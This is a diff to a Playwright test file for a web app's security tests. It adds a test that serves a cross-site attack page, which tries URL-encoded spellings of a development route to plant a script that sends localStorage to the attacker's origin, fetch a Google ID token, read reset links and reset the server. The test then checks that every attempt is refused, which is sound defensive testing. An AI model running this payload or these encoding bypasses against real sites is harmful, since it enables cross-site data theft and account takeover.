@@ -60,12 +60,24 @@ test('the Google sign-in draws its logo from the app itself, under the policy', 
   expect(await violations()).toEqual([]);
 });
 
+interface AnotherSite {
+  url: string;
+  /** The addresses asked of the site, the page's own first. */
+  received: string[];
+  close: () => void;
+}
+
 /** Serves `html` at a loopback origin of its own, as another site's page. */
-async function anotherSite(html: string): Promise<{ url: string; close: () => void }> {
-  const site = createServer((_request, reply) => reply.end(html));
+async function anotherSite(html: string): Promise<AnotherSite> {
+  const received: string[] = [];
+  const site = createServer((request, reply) => {
+    received.push(request.url ?? '');
+    reply.end(html);
+  });
   await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
   return {
     url: `http://localhost:${(site.address() as AddressInfo).port}/`,
+    received,
     close: () => site.close(),
   };
 }
@@ -83,6 +95,83 @@ test('no other site shows the app in a frame', async ({ page, server }) => {
   }
   // Opened on its own, it shows.
   await openLogin(page);
+});
+
+// The router reads escapes, so each spelling names the same development routes.
+const DEV_SPELLINGS = ['__dev', '%5F%5Fdev', '%5f%5fdev', '_%5Fdev', '__de%76', '%5F%5F%64%65%76'];
+
+/**
+ * A page of another site that, under every spelling, either plants a page under /api whose
+ * script would send the app's stored data home, asks for a Google ID token and reads the
+ * sent reset links, or resets the server (which signs everybody out).
+ */
+function devRouteAttack(origin: string, attack: 'plant' | 'reset'): string {
+  const plant = `
+    const sink = Object.assign(document.createElement('iframe'), { name: 'sink' + n });
+    const form = Object.assign(document.createElement('form'), {
+      method: 'post', target: sink.name, action: dev + '/faults',
+    });
+    const planted = {
+      path: '/api/planted-' + n,
+      contentType: 'text/html',
+      body: '<script>fetch(' + JSON.stringify(location.origin + '/stolen?' + n) +
+        ' + "&" + encodeURIComponent(JSON.stringify(localStorage)))<' + '/script>',
+    };
+    for (const [name, value] of Object.entries(planted)) {
+      form.append(Object.assign(document.createElement('input'), { name, value }));
+    }
+    document.body.append(sink, form);
+    form.submit();
+    const email = new URLSearchParams({ email: 'siswa@orvik.sch.id' });
+    fetch(dev + '/google/id-token', { method: 'POST', mode: 'no-cors', body: email });
+    fetch(dev + '/sent-links', { mode: 'no-cors' });`;
+  const reset = `fetch(dev + '/reset', { method: 'POST', mode: 'no-cors' });`;
+  const script = `${JSON.stringify(DEV_SPELLINGS)}.forEach((spelling, n) => {
+    const dev = ${JSON.stringify(origin)} + '/' + spelling;
+    ${attack === 'plant' ? plant : reset}
+  });`;
+  return `<!DOCTYPE html><html><body><script>${script}</script></body></html>`;
+}
+
+test("another site's page reaches no development route, however it spells the path", async ({
+  page,
+  server,
+}) => {
+  await signIn(page, 'siswa@orvik.sch.id');
+  await expect(dashboardTitle(page)).toBeVisible();
+  const answers: string[] = [];
+  page.on('response', (response) => {
+    const path = response.url().slice(server.origin.length);
+    if (response.url().startsWith(server.origin) && !path.startsWith('/api/')) {
+      answers.push(`${response.status()} ${path}`);
+    }
+  });
+  const planting = await anotherSite(devRouteAttack(server.origin, 'plant'));
+  const resetting = await anotherSite(devRouteAttack(server.origin, 'reset'));
+  try {
+    await page.goto(planting.url);
+    await expect.poll(() => answers.length).toBe(DEV_SPELLINGS.length * 3);
+    // Nothing was planted under /api, so no page there runs anything.
+    for (const n of DEV_SPELLINGS.keys()) {
+      const opened = await page.goto(`${server.origin}/api/planted-${n}`);
+      expect(opened?.status()).toBe(404);
+      expect(opened?.headers()['content-security-policy']).toBe(
+        "default-src 'none'; frame-ancestors 'none'",
+      );
+    }
+    expect(planting.received.filter((path) => path.startsWith('/stolen'))).toEqual([]);
+
+    await page.goto(resetting.url);
+    await expect.poll(() => answers.length).toBe(DEV_SPELLINGS.length * 4);
+    expect(answers.filter((answer) => !answer.startsWith('403 '))).toEqual([]);
+  } finally {
+    planting.close();
+    resetting.close();
+  }
+  // Nobody was signed in or out: siswa@ is still signed in, and no Google sign-in happened.
+  await page.goto('/');
+  await expect(dashboardTitle(page)).toBeVisible();
+  expect(await server.journal('/api/mobile-auth/google-login')).toEqual([]);
 });
 
 // An applicant may upload a "photo"; the attack makes it a page whose script runs in the
